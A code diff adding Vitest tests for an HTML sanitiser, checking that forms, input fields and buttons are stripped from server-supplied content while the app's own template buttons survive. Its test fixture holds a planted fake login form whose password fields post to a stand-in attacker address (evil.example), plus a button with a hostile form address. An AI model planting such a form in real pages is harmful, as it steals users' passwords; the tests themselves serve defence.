@@ -1,7 +1,7 @@
 // @vitest-environment happy-dom
 import "./dom_test_support";
 import { describe, expect, it } from "vitest";
-import { appendSanitized, sanitizeHtml } from "./sanitizer";
+import { appendSanitized, sanitizeContent, sanitizeHtml } from "./sanitizer";
 
 describe("sanitiser", () => {
   it.each([
@@ -37,5 +37,33 @@ describe("sanitiser", () => {
     appendSanitized(container, html);
     expect(container.querySelectorAll(child)).toHaveLength(count);
     expect(container.innerHTML).not.toContain("onerror");
+  });
+
+  // A post that plants a login form posting to an outside address, and fields and a button beside it.
+  const PLANTED =
+    '<p>Check the filter.</p><form action="https://evil.example/steal" method="post">' +
+    '<input name="pw" type="password"><button type="submit">Sign in</button></form>' +
+    '<div><input name="pw2" type="password"><select name="s"><option>a</option></select>' +
+    '<textarea name="t"></textarea><button formaction="https://evil.example/2">Go</button>' +
+    '<ion-input name="i"></ion-input></div><p>Done.</p>';
+
+  it("removes forms, fields and buttons from server content", () => {
+    const container = document.createElement("div");
+    appendSanitized(container, PLANTED, { content: true });
+    expect(container.querySelector("form, input, select, textarea, button, ion-input")).toBeNull();
+    expect(container.textContent).toContain("Check the filter.");
+    expect(container.textContent).toContain("Done.");
+    expect(sanitizeContent(PLANTED)).not.toMatch(/<(form|input|button|select|textarea)|evil\.example/);
+  });
+
+  it("keeps the buttons of the app's own row templates, but no form nor a button's form address", () => {
+    const html = sanitizeHtml(
+      '<button type="button" class="teaser" data-seq="3">t</button>' +
+        '<input type="radio" name="company" value="1">' +
+        PLANTED,
+    );
+    expect(html).toContain('<button type="button" class="teaser" data-seq="3">t</button>');
+    expect(html).toContain('<input type="radio" name="company" value="1">');
+    expect(html).not.toMatch(/<form|formaction|evil\.example|Sign in/);
   });
 });
